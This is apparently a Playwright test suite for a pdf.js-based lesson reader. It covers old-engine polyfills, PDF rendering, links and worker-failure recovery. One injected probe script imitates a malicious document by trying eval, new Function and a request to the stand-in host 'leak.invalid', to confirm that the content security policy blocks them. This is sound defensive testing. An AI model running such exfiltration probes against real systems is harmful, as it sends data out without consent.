import { expect, test, type Page, type Worker } from '@playwright/test';
import { expectFirstPageDrawn } from './support/app_walk';
import { expectFailedQuietly, expectShown, handle, openLesson, serveDocument } from './support/reader_support';
import { WORKER_START, emulateOldEngine, wrapWorkerStart } from './support/old_engine';
import { watchErrors } from './support/page_errors';

// Every test here changes what the server's files say, so none may come from the service worker's cache.
test.use({ serviceWorkers: 'block' });

/** pdf.js's worker: the one dedicated worker the reader starts. */
async function pdfWorker(page: Page): Promise<Worker> {
  // `page.workers()` is a snapshot and the worker starts some time after the lesson opens, hence
  // the poll. The exact count then makes `workers[0]` unambiguous, so a test that starts a second
  // worker must call this before doing so.
  await expect.poll(() => page.workers().length).toBeGreaterThan(0);
  const workers = page.workers();
  expect(workers).toHaveLength(1);
  return workers[0]!;
}

/** The text pdf.js laid out over page `n`, once there is some. */
async function textLayerOf(page: Page, n: number) {
  // Nothing is waited for here: the result is a locator, and the retrying assertion made on it
  // does the waiting. `n` counts from 1, like `data-page-number`.
  return page.locator(`[data-testid="pdf-page"][data-page-number="${n}"] .textLayer`);
}

interface DocumentCase {
  /**
   * Becomes the start of the test's title, so it must differ from case to case: Playwright refuses
   * two tests with the same title.
   */
  readonly what: string;
  /** A fixture served as the first lesson's document; null for the packaged document itself. */
  readonly fixture: string | null;
  /** Text the first page's text layer must hold, when the page has text. */
  readonly text?: RegExp;
}

/**
 * The Devanagari patterns ask for four code points in a row from that script's block, vowel signs
 * included, so four can be as little as two syllables. A case without `text` is checked for
 * drawing only.
 */
const documents: DocumentCase[] = [
  { what: 'the first lesson as packaged (Nepali text)', fixture: null, text: /[\u0900-\u097F]{4}/ },
  { what: 'a paper with embedded Type 1 fonts', fixture: 'corpus/tracemonkey.pdf', text: /Trace-based Just-in-Time/ },
  { what: 'Devanagari with contents links', fixture: 'corpus/marathi.pdf', text: /[\u0900-\u097F]{4}/ },
  { what: 'a JBIG2 scan (wasm decoder)', fixture: 'corpus/cardinal.pdf' },
  { what: 'an ICC-coloured JPEG and a 9000 x 9000 picture', fixture: 'corpus/multipage.pdf' },
  { what: 'transparency groups', fixture: 'corpus/alphatrans.pdf' },
];

test.describe('on an engine as old as WebView 118', () => {
  test.beforeEach(async ({ context }) => {
    await emulateOldEngine(context);
  });

  test('the newer built-ins are gone on the page and in the worker until the app puts its own in', async ({ page }) => {
    await serveDocument(page, 'corpus/tracemonkey.pdf');
    await page.goto('./');
    const removed = {
      left: [],
      found: { 'Promise.withResolvers': 'undefined', Iterator: 'undefined', 'Uint8Array.prototype.toHex': 'undefined' },
    };
    expect(
      await page.evaluate(() => (globalThis as unknown as { __removedBuiltins: unknown }).__removedBuiltins),
    ).toEqual(removed);
    await openLesson(page);
    await expectShown(page);
    const worker = await pdfWorker(page);
    expect(worker.url()).toMatch(/^blob:/);
    expect(
      await worker.evaluate(() => (globalThis as unknown as { __removedBuiltins: unknown }).__removedBuiltins),
    ).toEqual(removed);
    // The reader ran with the app's own versions, on both sides.
    const own = () => ({
      withResolvers: typeof (Promise as unknown as Record<string, unknown>).withResolvers,
      sum: (Math as unknown as { sumPrecise: (v: number[]) => number }).sumPrecise([1e20, 0.1, -1e20]),
      hex: (new Uint8Array([0, 171, 255]) as unknown as { toHex: () => string }).toHex(),
    });
    const expected = { withResolvers: 'function', sum: 0.1, hex: '00abff' };
    expect(await page.evaluate(own)).toEqual(expected);
    expect(await worker.evaluate(own)).toEqual(expected);
  });

  for (const doc of documents) {
    test(`${doc.what} is shown and drawn${doc.text ? ', with its text laid out' : ''}`, async ({ page }) => {
      const { errors } = watchErrors(page);
      if (doc.fixture) await serveDocument(page, doc.fixture);
      await page.goto('./');
      await openLesson(page);
      await expectShown(page);
      await expectFirstPageDrawn(page);
      if (doc.text) await expect(await textLayerOf(page, 1)).toHaveText(doc.text);
      expect(errors).toEqual([]);
    });
  }

  test('a link inside the document moves to its page', async ({ page }) => {
    const { errors } = watchErrors(page);
    await serveDocument(page, 'corpus/link.pdf');
    await page.goto('./');
    await openLesson(page);
    await expectShown(page);
    const link = page.locator('[data-testid="pdf-page"][data-page-number="1"]').getByTestId('pdf-link').first();
    await link.focus();
    await link.press('Enter');
    await expect(handle(page)).toHaveText('2');
    expect(errors).toEqual([]);
  });
});

/**
 * Code run by the worker as its own, first thing: tries what a malicious document's code would,
 * and keeps what happened on the worker's global `__policyProbe`.
 */
const PROBE = `
globalThis.__policyProbe = (async () => {
  const result = { violations: [] };
  self.addEventListener('securitypolicyviolation', (event) => result.violations.push(event.effectiveDirective));
  try { (0, eval)('1 + 1'); result.eval = 'ran'; } catch (error) { result.eval = error.name; }
  try { new Function('return 1')(); result.newFunction = 'ran'; } catch (error) { result.newFunction = error.name; }
  try { await fetch('http://leak.invalid/probe'); result.fetch = 'sent'; } catch (error) { result.fetch = error.name; }
  await new Promise((resolve) => setTimeout(resolve, 100));
  return result;
})();
`;

test.describe("pdf.js's worker under the page's policy", () => {
  test('eval, new Function and a request to another origin fail inside it; documents still open', async ({
    page,
    context,
  }) => {
    const leaks: string[] = [];
    await context.route('http://leak.invalid/**', async (route) => {
      leaks.push(route.request().url());
      await route.fulfill({ status: 200, body: 'leaked' });
    });
    await wrapWorkerStart(context, PROBE);
    const wasm: string[] = [];
    page.on('request', (request) => {
      if (/\/pdfjs\/wasm\//.test(request.url())) wasm.push(new URL(request.url()).pathname.split('/').pop()!);
    });
    const { errors } = watchErrors(page);
    // A JBIG2 scan: its decoder is WebAssembly, compiled inside the worker under the same policy.
    await serveDocument(page, 'corpus/cardinal.pdf');
    await page.goto('./');
    await openLesson(page);
    await expectShown(page);
    await expectFirstPageDrawn(page);

    const worker = await pdfWorker(page);
    expect(worker.url()).toMatch(/^blob:/);
    const probe = await worker.evaluate(
      () => (globalThis as unknown as { __policyProbe: Promise<unknown> }).__policyProbe,
    );
    expect(probe).toEqual({
      eval: 'EvalError',
      newFunction: 'EvalError',
      fetch: 'TypeError',
      violations: ['script-src', 'script-src', 'connect-src'],
    });
    expect(leaks).toEqual([]);
    // The wasm decoder itself was allowed: no fall-back to its plain-JS version.
    expect(wasm).toContain('jbig2.wasm');
    expect(wasm).not.toContain('jbig2_nowasm_fallback.js');
    expect(errors.filter((e) => !/Content Security Policy|Refused to/.test(e))).toEqual([]);
  });

  test('the same probe in a worker started from its own URL runs everything: the policy is what stops it', async ({
    page,
    context,
  }) => {
    const leaks: string[] = [];
    await context.route('http://leak.invalid/**', async (route) => {
      leaks.push(route.request().url());
      await route.fulfill({ status: 200, body: 'leaked', headers: { 'Access-Control-Allow-Origin': '*' } });
    });
    await wrapWorkerStart(context, PROBE);
    await serveDocument(page, 'corpus/tracemonkey.pdf');
    await page.goto('./');
    await openLesson(page);
    await expectShown(page);
    const blobWorker = await pdfWorker(page);
    // The worker's first module, started the way pdf.js starts a worker from workerSrc.
    const firstModule = await page.evaluate(() =>
      performance
        .getEntriesByType('resource')
        .map((entry) => entry.name)
        .find((name) => /\/static\/engine_polyfills-[\w-]+\.js$/.test(name)),
    );
    expect(firstModule).toBeTruthy();
    await page.evaluate((url) => void new Worker(url!, { type: 'module' }), firstModule);
    await expect.poll(() => page.workers().length).toBe(2);
    const urlWorker = page.workers().find((w) => w !== blobWorker)!;
    const probe = (await urlWorker.evaluate(
      () => (globalThis as unknown as { __policyProbe: Promise<unknown> }).__policyProbe,
    )) as Record<string, unknown>;
    expect(probe).toMatchObject({ eval: 'ran', newFunction: 'ran', fetch: 'sent', violations: [] });
    expect(leaks).toEqual(['http://leak.invalid/probe']);
  });
});

test('a worker whose files do not load fails the document quietly, and the next opening starts a new one', async ({
  page,
  context,
}) => {
  await context.route(WORKER_START, (route) => route.fulfill({ status: 503, body: 'Service Unavailable' }));
  await serveDocument(page, 'corpus/tracemonkey.pdf');
  await page.goto('./');
  await openLesson(page);
  await expectFailedQuietly(page, 15_000);

  await context.unroute(WORKER_START);
  await page.getByRole('button', { name: 'Back' }).filter({ visible: true }).click();
  await page.getByRole('list', { name: 'Lessons' }).getByRole('listitem').first().click();
  await expectShown(page);
  await expectFirstPageDrawn(page);
});
